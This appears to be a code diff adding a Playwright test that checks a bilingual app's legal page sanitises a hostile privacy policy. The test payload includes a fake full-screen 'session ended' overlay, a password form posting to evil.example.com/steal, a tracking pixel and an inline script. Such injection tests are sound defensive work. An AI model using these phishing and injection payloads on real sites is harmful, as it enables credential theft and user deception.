@@ -136,5 +136,52 @@ for (const language of ['en', 'ar'] as const) {
       await expect(page.getByRole('dialog')).toHaveCount(0);
       await shot(page, app, `services/${language}-legal`);
     });
+
+    test('legal page with a hostile policy: nothing covers the app, asks for input, loads from elsewhere or runs', async ({ app, page }) => {
+      const foreign: string[] = [];
+      page.on('request', (request) => {
+        if (!request.url().startsWith(app.url)) foreign.push(request.url());
+      });
+      // The one foreign page that may open is the tapped link's, outside the app's window.
+      await page.context().route('https://evil.example.com/**', (route) =>
+        route.request().url().endsWith('/more') ? route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }) : route.abort(),
+      );
+      app.standIn.state.legal_privacy = {
+        responseCode: '200',
+        responseStatus: 'success',
+        responseMessage: 'Page content',
+        data: {
+          status: null,
+          about_us: {
+            id: '1',
+            content:
+              '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff" class="MuiModal-root">Your session ended</div>' +
+              '<form action="https://evil.example.com/steal"><p>Sign in again</p><input type="password" name="pw"><button type="submit">Continue</button></form>' +
+              '<p>Read <a href="https://evil.example.com/more">the full text</a> online.</p>' +
+              '<img src="https://evil.example.com/track.gif" alt="pixel">' +
+              '<script>window.__hostile = 1</script><p>Privacy text in English.</p>',
+          },
+        },
+      };
+      await app.open('#/leagl');
+      const card = page.getByTestId('legal-card');
+      await expect(card).toContainText('Privacy text in English.', { timeout: 15_000 });
+      await expect(card.getByText('Your session ended')).toHaveCSS('position', 'static');
+      // The title bar is still what a tap at its place reaches.
+      await page.locator('h1').click({ trial: true, timeout: 2_000 });
+      expect(await page.locator('form, input[type="password"], button[type="submit"], img[src*="evil"]').count()).toBe(0);
+      expect(await page.evaluate(() => (window as unknown as { __hostile?: number }).__hostile)).toBeUndefined();
+      await expect(card.locator('p').filter({ hasText: 'Privacy text in English.' })).toHaveAttribute('dir', 'auto');
+      await shot(page, app, `services/${language}-legal-hostile`);
+      const appAddress = page.url();
+      const popup = page.waitForEvent('popup');
+      await card.getByText('the full text').click();
+      const outside = await popup;
+      await outside.waitForLoadState();
+      expect(outside.url()).toBe('https://evil.example.com/more');
+      expect(page.url()).toBe(appAddress);
+      await expect(page.locator('[data-route="/leagl"]')).toBeVisible();
+      expect(foreign.filter((address) => !address.includes('/more'))).toEqual([]);
+    });
   });
 }
